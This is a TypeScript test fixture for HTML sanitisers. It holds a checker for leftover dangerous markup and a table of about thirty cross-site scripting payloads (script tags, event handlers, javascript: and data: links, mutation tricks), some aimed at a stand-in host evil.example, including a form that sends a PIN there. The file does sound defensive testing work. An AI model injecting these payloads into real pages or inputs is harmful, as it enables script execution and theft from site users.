/**
 * Hostile markup and what must be left of it, shared by the unit tests (DOMPurify under jsdom)
 * and the browser test of the browser's own sanitiser: both paths meet the same table.
 */

/**
 * What in a cleaned tree could run, load or leave its box. Self-contained, so a browser test can
 * hand it to the page as it is.
 */
export function runnable(host: HTMLElement): string[] {
  const found: string[] = [];
  for (const el of host.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'style', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'object', 'embed', 'svg', 'math', 'meta', 'link', 'base'].includes(tag)) found.push(`<${tag}>`);
    for (const attr of el.attributes) {
      if (/^(on|data-)/i.test(attr.name) || ['style', 'formaction', 'srcset', 'class', 'id', 'name', 'popover'].includes(attr.name)) found.push(`${tag}[${attr.name}]`);
      if (['href', 'src', 'action', 'xlink:href'].includes(attr.name) && !/^(https?:\/\/|\/|\.{0,2}\/?[\w-])/i.test(attr.value.trim())) found.push(`${tag}[${attr.name}=${attr.value}]`);
      if (attr.name === 'href' && !/^https?:\/\//i.test(attr.value.trim())) found.push(`${tag}[href=${attr.value}]`);
      if (['href', 'src'].includes(attr.name) && /^\s*(javascript|data|vbscript):/i.test(attr.value)) found.push(`${tag}[${attr.name}=${attr.value}]`);
      if (attr.name === 'src' && /^[a-z][a-z\d+.-]*:/i.test(attr.value.trim()) && !/^https?:/i.test(attr.value.trim())) found.push(`${tag}[src=${attr.value}]`);
    }
  }
  return found;
}

export const HOSTILE: Array<[string, string, string]> = [
  ['a script tag', '<p>Before</p><script>alert(1)</script><p>After</p>', 'BeforeAfter'],
  ['a script in odd case and split', '<ScRiPt>alert(1)</sCrIpT>Text', 'Text'],
  ['an onerror picture', '<img src="x.jpg" onerror="alert(1)">Caption', 'Caption'],
  ['an onclick paragraph', '<p onclick="steal()">Tap me</p>', 'Tap me'],
  ['an svg onload', '<svg onload="alert(1)"><circle r="4"/></svg>Shape', 'Shape'],
  ['a javascript: link', '<a href="javascript:alert(1)">Read</a>', 'Read'],
  ['a javascript: link in odd case with spaces', '<a href="  JaVaScRiPt:alert(1)">Read</a>', 'Read'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">Read</a>', 'Read'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open</a>', 'Open'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">Open</a>', 'Open'],
  ['a tel: link on an image-map area', '<map name="m"><area href="tel:0800" shape="rect" coords="0,0,9,9"></map>Map', 'Map'],
  ['a mailto: link', '<a href="mailto:someone@example.com">Write</a>', 'Write'],
  ['a picture of an unknown scheme', '<img src="x:x">Pic<img src="blob:https://x/1">', 'Pic'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">Pic', 'Pic'],
  ['a form with a field and a button', '<form action="https://evil.example/grab"><input name="pin"><button formaction="javascript:alert(1)">Send</button></form>Text', 'SendText'],
  ['a style tag', '<style>body{display:none}</style>Visible', 'Visible'],
  ['a style attribute', '<p style="position:fixed;inset:0;background:url(https://evil.example/t)">Overlay</p>', 'Overlay'],
  ['an iframe', '<iframe src="https://evil.example"></iframe>Framed', 'Framed'],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Plugin', 'Plugin'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Stay', 'Stay'],
  ['a base tag', '<base href="https://evil.example/">Base', 'Base'],
  ['a picture with srcset', '<img src="a.jpg" srcset="javascript:alert(1) 1x">Set', 'Set'],
  ['markup hidden in a comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">-->Done', '-->Done'],
  ['an svg link', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>Done', 'Done'],
  ['a MathML link', '<math><mi><a href="javascript:alert(1)">m</a></mi></math>Done', 'Done'],
  ['a template holding a picture', '<template><img src=x onerror=alert(1)></template>Done', 'Done'],
  ['names that shadow the page and borrowed styles', '<img name="getElementById" id="title-bar" class="splash" src="a.jpg" data-k="1">Done', 'Done'],
  ['a details toggle handler', '<details open ontoggle="alert(1)"><summary>More</summary>x</details>', 'Morex'],
  ['a popover over the page', '<div popover="manual">Pop</div>', 'Pop'],
  ['a mutation via noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
];

